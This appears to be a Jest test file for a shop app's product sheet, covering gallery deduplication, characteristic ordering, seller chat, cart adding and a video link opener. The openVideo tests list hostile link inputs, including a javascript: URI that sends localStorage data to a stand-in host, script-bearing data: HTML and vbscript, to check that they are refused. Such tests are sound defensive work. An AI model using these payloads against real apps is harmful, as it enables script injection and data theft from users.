/*
 * Checks the decisions behind the product sheet without rendering it: the picture strip, the
 * characteristic lines, whether the seller chats, the add button and the video link. The first
 * three are plain functions fed with tables. The last two act on a test shop, so their effects are
 * read back from the shop's state and from what the test platform recorded.
 */
import type { ProductSpecs } from '@/api/records';
import { tr, type Lang } from '@/i18n';
import { productFixture } from '@/test/fixtures';
import { catalogFixture, testShop } from '@/test/shop';
import { galleryPaths, openVideo, pressAdd, sellerChats, specLines } from './sheet';

describe('galleryPaths', () => {
  it.each<[string, string[] | null | undefined, string[]]>([
    ['repeats removed, first occurrence kept', ['b', 'a', 'c', 'b'], ['a', 'b', 'c']],
    ['no gallery', undefined, ['a']],
    ['a null gallery', null, ['a']],
  ])('%s', (_name, gallery, expected) => {
    expect(galleryPaths({ image: 'a', gallery })).toEqual(expected);
  });
});

describe('specLines', () => {
  // The keys are written out of order on purpose. JavaScript itself lists whole-number keys first
  // and rising, so '2' and '10' come before 'Колір' and 'Вага', which keep the order written here.
  // The empty `en` entry differs from a missing one: it counts as present and stops the fallback.
  const specs: ProductSpecs = {
    uk: { Колір: 'чорний', '10': 'десять', Вага: '1 кг', '2': 'два' },
    en: {},
  };

  it.each<[string, ProductSpecs | null | undefined, Lang, string[]]>([
    ['whole-number keys first, rising, then the rest as received', specs, 'uk', ['2', '10', 'Колір', 'Вага']],
    ['a language without an entry falls back to Ukrainian', specs, 'ru', ['2', '10', 'Колір', 'Вага']],
    ['an empty entry shows nothing and does not fall back', specs, 'en', []],
    ['neither the language nor Ukrainian', { ru: { a: 'b' } }, 'en', []],
    ['no characteristics', null, 'uk', []],
  ])('%s', (_name, given, lang, names) => {
    expect(specLines(given, lang).map((line) => line.name)).toEqual(names);
  });

  it('pairs each name with its value', () => {
    expect(specLines({ uk: { Вага: '1 кг' } }, 'uk')).toEqual([{ name: 'Вага', value: '1 кг' }]);
  });
});

describe('sellerChats', () => {
  const catalog = catalogFixture({
    sellers: [
      { id: 's1', name: 'One', methods: [], payments: [], chat: true },
      { id: 's2', name: 'Two', methods: [], payments: [], chat: false },
    ],
  });
  it.each([
    ['s1', true],
    ['s2', false],
    ['missing', false],
  ])('seller %s: %s', (seller_id, expected) => {
    expect(sellerChats(catalog, { seller_id })).toBe(expected);
  });
});

describe('pressAdd', () => {
  it('puts one piece into the cart, then jumps to the cart tab with the sheet closed', () => {
    const { shop } = testShop({});
    const product = productFixture({ id: 7, stock: 5 });
    // A tab other than the cart and a leftover notice are set beforehand, so the second press has
    // something visible to change.
    shop.set({ sheet: 'product', tab: 'catalog', notice: 'old' });
    pressAdd(shop, product);
    expect(shop.get()).toMatchObject({ cart: { '7': 1 }, sheet: 'product', tab: 'catalog' });
    // The cart now has its own key '7', so this press takes the other branch: the count stays 1,
    // the sheet closes and the tab switches.
    pressAdd(shop, product);
    expect(shop.get()).toMatchObject({ cart: { '7': 1 }, sheet: null, tab: 'cart', notice: '' });
  });

  it('clamps to the stock held by the sheet, not a newer catalog', () => {
    const { shop } = testShop({});
    // The catalog says 0 pieces while the product passed in says 3. One piece landing in the cart
    // shows that the passed product decides.
    shop.set({ catalog: catalogFixture({ products: [productFixture({ id: 7, stock: 0 })] }) });
    pressAdd(shop, productFixture({ id: 7, stock: 3 }));
    expect(shop.get().cart).toEqual({ '7': 1 });
  });
});

describe('openVideo', () => {
  it('opens the address unchanged and swallows a failure to open', async () => {
    const { shop, platform } = testShop({});
    platform.openBrowser = jest.fn().mockRejectedValue(new Error('no browser'));
    openVideo(shop, 'https://video.example/watch?v=1');
    // The catch handler is already queued when this await starts, so one turn is enough for it to
    // run before the notice is checked.
    await Promise.resolve();
    expect(platform.openBrowser).toHaveBeenCalledWith('https://video.example/watch?v=1');
    expect(shop.get().notice).toBe('');
  });

  // Besides dangerous schemes, the rows cover a leading space with mixed case, an address starting
  // with // and plain text, none of which may reach the browser.
  it.each([
    ['javascript:fetch("//evil.test/?"+localStorage.length)'],
    [' JavaScript:alert(1)'],
    ['data:text/html,<script>alert(1)</script>'],
    ['vbscript:msgbox'],
    ['intent://scan#Intent;end'],
    ['//video.example/no-scheme'],
    ['not a link'],
  ])('refuses %s with a notice and opens nothing', (link) => {
    const { shop, platform } = testShop({});
    // The notice is written in the shop's language, so it is fixed here to match the English text
    // compared below.
    shop.set({ lang: 'en' });
    openVideo(shop, link);
    expect(platform.browserOpened).toEqual([]);
    expect(shop.get().notice).toBe(tr('en', 'linkRefused'));
  });
});
